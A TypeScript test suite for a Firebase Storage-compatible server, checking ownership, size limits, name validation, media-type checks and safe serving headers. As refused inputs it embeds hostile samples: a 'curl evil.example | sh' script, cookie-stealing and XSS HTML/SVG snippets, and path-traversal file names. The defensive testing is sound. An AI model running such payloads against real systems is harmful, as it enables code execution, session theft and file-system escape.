/*
 * Drives the server through the Firebase SDK as three people, two signed in and one not, and
 * checks the outcome both through the SDK or plain `fetch` and on the disk below the data folder.
 * All tests share one server and its files, so they use distinct object names, and a few depend on
 * what an earlier test left or did not leave. Expected refusals go through one helper that turns
 * the rejection into a value to inspect.
 */
import { existsSync } from 'node:fs';
import { readdir, readFile, writeFile } from 'node:fs/promises';
import path from 'node:path';
import {
  deleteObject, getBytes, getDownloadURL, getMetadata, ref, uploadBytes, uploadBytesResumable, type StorageError,
} from 'firebase/storage';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { mediaBytes } from '../testing/media-bytes.js';
import { ObjectStore } from './object-store.js';
import { dismiss, person, startStorageServer, type Person, type StorageServer } from '../testing/storage-server.js';

const MB = 1024 * 1024;
let server: StorageServer;
let alice: Person;
let bob: Person;
let stranger: Person;

beforeAll(async () => {
  server = await startStorageServer();
  // The `false` makes the third person one who is not signed in.
  [alice, bob, stranger] = await Promise.all([person(server), person(server), person(server, false)]);
});

afterAll(async () => {
  await dismiss(alice, bob, stranger);
  await server.close();
});

const bucketDir = () => path.join(server.config.dataDir, 'storage', server.config.bucket);
/**
 * Content without the opening bytes of any media type, used only where the upload is to be refused
 * for its name or owner. The values repeat every 251 bytes, which does not line up with
 * power-of-two chunk sizes.
 */
const bytes = (size: number, seed = 7) => Uint8Array.from({ length: size }, (_, i) => (i * seed) % 251);
/** Bytes of a media type the folder takes, as the upload check reads them. */
const media = (type: string, size: number, seed = 7) => mediaBytes(type, size, (i) => (i * seed) % 251);
/**
 * Both handlers go into one `then`, so the error thrown after an unexpected success is not caught
 * by the second handler and fails the test.
 */
const failure = (promise: Promise<unknown>) => promise.then(() => { throw new Error('expected a refusal'); }, (e: StorageError) => e);

describe('upload, download address, delete', () => {
  it('stores a one-shot upload on disk and serves it by its download address without signing in', async () => {
    const content = media('image/jpeg', 5000);
    const target = ref(alice.storage, `uploads/${alice.uid}/avatars/${alice.uid}-1`);
    await uploadBytes(target, content, { contentType: 'image/jpeg' });
    const url = await getDownloadURL(target);
    expect(url).toMatch(new RegExp(`^http://127\\.0\\.0\\.1:${server.port}/v0/b/.+/o/uploads%2F.+\\?alt=media&token=`));

    // A plain `fetch` sends no sign-in, so the token in the address alone opens the file.
    const res = await fetch(url);
    expect(res.status).toBe(200);
    expect(res.headers.get('content-type')).toBe('image/jpeg');
    expect(new Uint8Array(await res.arrayBuffer())).toEqual(content);

    const file = path.join(bucketDir(), 'uploads', alice.uid, 'avatars', `${alice.uid}-1`);
    expect(new Uint8Array(await readFile(file))).toEqual(content);
    // The sidecar lies next to the file and keeps the size as text, while the SDK's metadata below
    // gives it as a number.
    const sidecar = JSON.parse(await readFile(`${file}.meta.json`, 'utf8'));
    expect(sidecar).toMatchObject({ name: `uploads/${alice.uid}/avatars/${alice.uid}-1`, size: '5000', contentType: 'image/jpeg' });

    // Another signed-in person reads everything: metadata and bytes without the token.
    const meta = await getMetadata(ref(bob.storage, `uploads/${alice.uid}/avatars/${alice.uid}-1`));
    expect(meta).toMatchObject({ size: 5000, contentType: 'image/jpeg', md5Hash: sidecar.md5Hash });
    expect(new Uint8Array(await getBytes(ref(bob.storage, meta.fullPath)))).toEqual(content);
  });

  it('uploads in chunks with progress, then deletes by the download address', async () => {
    // 600 KiB is more than the SDK's first chunk of 256 KiB, so the upload needs a second request.
    // The filler differs at the seam, so lost or swapped chunks would show in the comparison.
    const content = media('video/mp4', 600 * 1024, 13);
    const target = ref(alice.storage, `uploads/${alice.uid}/videos/${alice.uid}-2`);
    const task = uploadBytesResumable(target, content, { contentType: 'video/mp4' });
    const progress: number[] = [];
    task.on('state_changed', (snapshot) => progress.push(snapshot.bytesTransferred));
    const done = await task;
    expect(done.metadata).toMatchObject({ size: content.length, contentType: 'video/mp4' });
    // 256 KiB first, then the SDK doubles the chunk, which here takes the rest.
    expect(progress).toEqual([0, 256 * 1024, content.length]);

    const url = await getDownloadURL(target);
    expect(new Uint8Array(await (await fetch(url)).arrayBuffer())).toEqual(content);

    // The SDK takes the object path out of the download address, so the address is enough to
    // delete the file.
    await deleteObject(ref(alice.storage, url));
    expect((await fetch(url)).status).toBe(404);
    // Deleting the last file also removes its emptied folder. This holds only while no earlier
    // test has left a video of alice's behind.
    expect(existsSync(path.join(bucketDir(), 'uploads', alice.uid, 'videos'))).toBe(false);
    expect((await failure(deleteObject(ref(alice.storage, url)))).code).toBe('storage/object-not-found');
  });

  it('gives a new upload to the same path a new token, so the old address stops working', async () => {
    const target = ref(alice.storage, `uploads/${alice.uid}/chats/${alice.uid}-3`);
    await uploadBytes(target, media('image/png', 10), { contentType: 'image/png' });
    const first = await getDownloadURL(target);
    await uploadBytes(target, media('image/png', 20), { contentType: 'image/png' });
    const second = await getDownloadURL(target);
    expect(second).not.toBe(first);
    // The status is 403 and not 404, because the object still exists and only its token has
    // changed.
    expect((await fetch(first)).status).toBe(403);
    expect((await (await fetch(second)).arrayBuffer()).byteLength).toBe(20);
  });
});

describe('ownership', () => {
  // A write must go to something below `uploads/` and the person's own uid. The folder root itself
  // names no file inside it and is refused as well.
  it.each([
    ['another person\'s folder', () => `uploads/${bob.uid}/avatars/x`],
    ['outside uploads/', () => `videos/${alice.uid}-1`],
    ['the uploads folder root', () => `uploads/${alice.uid}`],
  ])('refuses a write into %s', async (_case, target) => {
    const error = await failure(uploadBytes(ref(alice.storage, target()), bytes(10), { contentType: 'image/jpeg' }));
    expect(error.code).toBe('storage/unauthorized');
  });

  it('refuses writes from a person who is not signed in', async () => {
    const error = await failure(uploadBytes(ref(stranger.storage, `uploads/${alice.uid}/avatars/x`), bytes(10)));
    expect(error.code).toBe('storage/unauthorized');
  });

  it('refuses deleting another person\'s file, which stays', async () => {
    // This object stays in the store, and the next test reads it.
    const target = ref(alice.storage, `uploads/${alice.uid}/avatars/${alice.uid}-keep`);
    await uploadBytes(target, media('image/jpeg', 10), { contentType: 'image/jpeg' });
    const url = await getDownloadURL(target);
    expect((await failure(deleteObject(ref(bob.storage, url)))).code).toBe('storage/unauthorized');
    expect((await failure(deleteObject(ref(stranger.storage, url)))).code).toBe('storage/unauthorized');
    // Fetching by token shows that neither refused delete touched the file.
    expect((await fetch(url)).status).toBe(200);
  });

  it('refuses metadata and tokenless downloads to a person who is not signed in', async () => {
    // The file exists, left by the test above, so the refusal is about the person and not about a
    // missing object.
    const target = `uploads/${alice.uid}/avatars/${alice.uid}-keep`;
    expect((await failure(getMetadata(ref(stranger.storage, target)))).code).toBe('storage/unauthorized');
    expect((await failure(getBytes(ref(stranger.storage, target)))).code).toBe('storage/unauthorized');
  });
});

describe('size limits', () => {
  // Each size is one byte over its limit, for example 10485761 for an image. The resumable rows
  // announce the size in the start request.
  it.each([
    ['an image over 10 MB', `avatars`, 10 * MB + 1, 'image/jpeg', 'one-shot'],
    ['a video over 100 MB, sent whole', 'videos', 100 * MB + 1, 'video/mp4', 'one-shot'],
    ['a video over 100 MB, announced by a resumable start', 'videos', 100 * MB + 1, 'video/mp4', 'resumable'],
    ['an image over 10 MB in chats, announced by a resumable start', 'chats', 10 * MB + 1, 'image/webp', 'resumable'],
  ])('refuses %s with 413 and stores nothing', async (_case, folder, size, contentType, mode) => {
    const target = ref(alice.storage, `uploads/${alice.uid}/${folder}/${alice.uid}-big`);
    // All zeros, so the content would not pass as a JPEG, WebP or MP4 either. Getting 413 and not
    // 415 shows that the size is judged first.
    const content = new Uint8Array(size);
    // An upload task can be awaited but is not a real Promise; `then()` turns it into one, as
    // `failure` needs.
    const upload = mode === 'one-shot' ? uploadBytes(target, content, { contentType }) : uploadBytesResumable(target, content, { contentType }).then();
    const error = await failure(upload);
    expect(error.status).toBe(413);
    expect(existsSync(path.join(bucketDir(), 'uploads', alice.uid, folder, `${alice.uid}-big`))).toBe(false);
    // A refused upload must not leave its temporary file either. The folder can be expected empty
    // because the tests of this file run one after another.
    expect(await readdir(path.join(server.config.dataDir, 'storage', '.incoming'))).toEqual([]);
  });

  // The limits are inclusive: the same sizes plus one byte are refused above. The filler is zero,
  // but `mediaBytes` supplies the opening that the type check wants.
  it('accepts a video of exactly 100 MB and an image of exactly 10 MB', async () => {
    const video = ref(alice.storage, `uploads/${alice.uid}/videos/${alice.uid}-max`);
    const image = ref(alice.storage, `uploads/${alice.uid}/thumbnails/${alice.uid}-max`);
    await uploadBytesResumable(video, mediaBytes('video/mp4', 100 * MB, () => 0), { contentType: 'video/mp4' });
    await uploadBytes(image, mediaBytes('image/jpeg', 10 * MB, () => 0), { contentType: 'image/jpeg' });
    expect((await getMetadata(video)).size).toBe(100 * MB);
    expect((await getMetadata(image)).size).toBe(10 * MB);
  });
});

describe('object names', () => {
  // Each name contains `escape`, the word the search of the data folder looks for. The functions
  // take the uid as a parameter because the table is read before `alice` is set.
  it.each([
    ['parent segments', (uid: string) => `uploads/${uid}/../../../escape`],
    ['a backslash', (uid: string) => `uploads/${uid}/..\\..\\escape`],
    ['a NUL byte', (uid: string) => `uploads/${uid}/escape\u0000b`],
    ['a metadata file name', (uid: string) => `uploads/${uid}/avatars/escape.meta.json`],
  ])('refuses a name with %s and writes nothing', async (_case, name) => {
    const error = await failure(uploadBytes(ref(alice.storage, name(alice.uid)), bytes(10), { contentType: 'image/jpeg' }));
    expect(error.status).toBe(400);
    // The whole data folder is searched, not just the bucket, since a name with parent segments
    // could land outside it.
    const everything = await readdir(server.config.dataDir, { recursive: true });
    expect(everything.filter((entry) => entry.includes('escape'))).toEqual([]);
  });

  // On disk a path is either a file or a folder. With `chats/a` stored as a file, `chats/a/b`
  // would need a folder of that name, and the second row is the reverse case.
  it.each([
    ['below an existing file', (uid: string) => [`uploads/${uid}/chats/a`, `uploads/${uid}/chats/a/b`]],
    ['where a folder exists', (uid: string) => [`uploads/${uid}/chats/c/d`, `uploads/${uid}/chats/c`]],
  ])('refuses a file %s with 409 and keeps the first', async (_case, names) => {
    const [first, second] = names(alice.uid);
    await uploadBytes(ref(alice.storage, first), media('image/png', 9), { contentType: 'image/png' });
    const error = await failure(uploadBytes(ref(alice.storage, second), media('image/png', 10), { contentType: 'image/png' }));
    expect(error.status).toBe(409);
    // The first upload has 9 bytes and the second 10, so the size tells which of them was kept.
    expect((await getMetadata(ref(alice.storage, first))).size).toBe(9);
  });
});

describe('media types per folder', () => {
  const text = (t: string) => new TextEncoder().encode(t);
  // The columns are description, folder, declared type, content and status. A type the folder does
  // not take, or an unknown folder, gives 403; a type that fits the folder but not the bytes gives
  // 415.
  const refusals: [string, string, string | undefined, () => Uint8Array, number][] = [
    ['an HTML page as an avatar', 'avatars', 'text/html', () => text('<script>alert(document.cookie)</script>'), 403],
    ['an SVG image in chats', 'chats', 'image/svg+xml', () => text('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>'), 403],
    ['an untyped file in chats', 'chats', undefined, () => media('image/png', 100), 403],
    ['a video in the avatars folder', 'avatars', 'video/mp4', () => media('video/mp4', 100), 403],
    ['an image in the videos folder', 'videos', 'image/jpeg', () => media('image/jpeg', 100), 403],
    ['a folder uploads do not have', 'documents', 'image/jpeg', () => media('image/jpeg', 100), 403],
    // The declared type is right; the bytes are not.
    ['a shell script labelled video/mp4', 'videos', 'video/mp4', () => text('#!/bin/sh\ncurl evil.example | sh\n'), 415],
    ['a Windows program labelled image/jpeg', 'chats', 'image/jpeg', () => Uint8Array.from([0x4d, 0x5a, 0x90, 0, 3, 0, 0, 0]), 415],
    ['a JPEG labelled video/webm', 'videos', 'video/webm', () => media('image/jpeg', 100), 415],
    ['a PNG labelled image/jpeg', 'thumbnails', 'image/jpeg', () => media('image/png', 100), 415],
  ];
  // Every row becomes two tests, one per upload mode, so ten rows give twenty. The description and
  // the mode come first because the title fills its two `%s` from the first two values.
  it.each(refusals.flatMap(([what, ...rest]) => [[what, 'one-shot', ...rest], [what, 'resumable', ...rest]] as const))(
    'refuses %s and stores nothing (%s upload)', async (_case, mode, folder, contentType, content, status) => {
      const name = `uploads/${alice.uid}/${folder}/${alice.uid}-typed-${mode}`;
      const target = ref(alice.storage, name);
      const upload = mode === 'one-shot' ? uploadBytes(target, content(), { contentType }) : uploadBytesResumable(target, content(), { contentType }).then();
      expect((await failure(upload)).status).toBe(status);
      // The mode is part of the name, so this looks at the file this very test would have written.
      expect(existsSync(path.join(bucketDir(), ...name.split('/')))).toBe(false);
    });

  it.each([
    ['videos', 'video/mp4'],
    ['videos', 'video/quicktime'],
    ['videos', 'video/webm;codecs=vp9,opus'],
    ['thumbnails', 'image/jpeg'],
    ['avatars', 'image/png'],
    ['chats', 'image/webp'],
  ])('takes %s of type %s', async (folder, contentType) => {
    // Dropping the punctuation makes a plain file name: `video/webm;codecs=vp9,opus` becomes
    // `videowebmcodecsvp9opus`, which also keeps the three videos apart.
    const target = ref(alice.storage, `uploads/${alice.uid}/${folder}/${alice.uid}-ok-${contentType.replace(/\W/g, '')}`);
    // The sample bytes are chosen by the bare type before the semicolon, while the upload declares
    // the full text, which must come back unchanged.
    await uploadBytesResumable(target, media(contentType.split(';')[0], 300), { contentType });
    expect((await getMetadata(target)).contentType).toBe(contentType);
  });
});

describe('how stored files are served', () => {
  it('serves media inline but never lets a file run as a page of the origin', async () => {
    const target = ref(alice.storage, `uploads/${alice.uid}/chats/${alice.uid}-served`);
    await uploadBytes(target, media('image/jpeg', 50), { contentType: 'image/jpeg' });
    const res = await fetch(await getDownloadURL(target));
    expect(res.headers.get('x-content-type-options')).toBe('nosniff');
    // The policy matters when the file is opened as a document: nothing may load, and `sandbox`
    // takes away scripts and the page's origin.
    expect(res.headers.get('content-security-policy')).toBe("default-src 'none'; sandbox");
    // Without this header the browser shows the image in place and does not save it.
    expect(res.headers.get('content-disposition')).toBeNull();
  });

  it('hands out a page stored before the type rule only as a download', async () => {
    // Written straight into the store, as an upload of earlier days left it.
    const store = new ObjectStore(server.config.dataDir, server.config.bucket);
    // The store hands out a temporary path first, and `commit` then turns the written file into an
    // object with a token. This way the content skips the type check of the upload route.
    const incoming = await store.newIncomingFile();
    await writeFile(incoming, '<script>fetch("/steal?" + document.cookie)</script>');
    const name = `uploads/${alice.uid}/chats/${alice.uid}-page`;
    const resource = await store.commit(incoming, name, { contentType: 'text/html' });
    // The address is built by hand with the token from `commit`. Encoding the name turns its
    // slashes into `%2F`, so it stays one path segment.
    const res = await fetch(`${server.origin}/v0/b/${server.config.bucket}/o/${encodeURIComponent(name)}?alt=media&token=${resource.downloadTokens}`);
    expect(res.status).toBe(200);
    // HTML is saved and not shown, unlike the JPEG in the test above, which has no such header.
    expect(res.headers.get('content-disposition')).toBe('attachment');
    expect(res.headers.get('x-content-type-options')).toBe('nosniff');
    expect(res.headers.get('content-security-policy')).toBe("default-src 'none'; sandbox");
  });
});

describe('reading by path', () => {
  const chatImage = () => `uploads/${alice.uid}/chats/${alice.uid}-private`;
  // Runs after the outer `beforeAll`, so the server and alice are ready. It stores one private
  // chat image and one file in each of the folders that signed-in people may read.
  beforeAll(async () => {
    await uploadBytes(ref(alice.storage, chatImage()), media('image/png', 40), { contentType: 'image/png' });
    for (const folder of ['videos', 'thumbnails', 'avatars']) {
      const type = folder === 'videos' ? 'video/mp4' : 'image/jpeg';
      await uploadBytes(ref(alice.storage, `uploads/${alice.uid}/${folder}/${alice.uid}-shared`), media(type, 40), { contentType: type });
    }
  });

  // Metadata has to be refused as strictly as the bytes, because it contains the token. Whoever
  // could read it could build the download address and fetch the image without any right by path.
  it("refuses another person's chat image by its path, metadata (with its token) and bytes alike", async () => {
    expect((await failure(getMetadata(ref(bob.storage, chatImage())))).code).toBe('storage/unauthorized');
    expect((await failure(getBytes(ref(bob.storage, chatImage())))).code).toBe('storage/unauthorized');
    expect((await failure(getDownloadURL(ref(bob.storage, chatImage())))).code).toBe('storage/unauthorized');
  });

  it('lets the owner read it by path, and the receiver only through the download address', async () => {
    const url = await getDownloadURL(ref(alice.storage, chatImage()));
    expect((await getMetadata(ref(alice.storage, chatImage()))).size).toBe(40);
    expect((await fetch(url)).status).toBe(200);
    // The download address holds the token; a reference made from it is a read by path again.
    expect(new Uint8Array(await (await fetch(url)).arrayBuffer())).toEqual(media('image/png', 40));
    expect((await failure(getBytes(ref(bob.storage, url)))).code).toBe('storage/unauthorized');
  });

  it.each(['videos', 'thumbnails', 'avatars'])('lets everyone signed in read %s by path, as the deck and lists need', async (folder) => {
    // Bob asks for alice's files here, so the reading right comes from the folder and not from
    // ownership.
    const target = ref(bob.storage, `uploads/${alice.uid}/${folder}/${alice.uid}-shared`);
    expect((await getMetadata(target)).size).toBe(40);
    expect(await getDownloadURL(target)).toMatch(/token=/);
  });
});
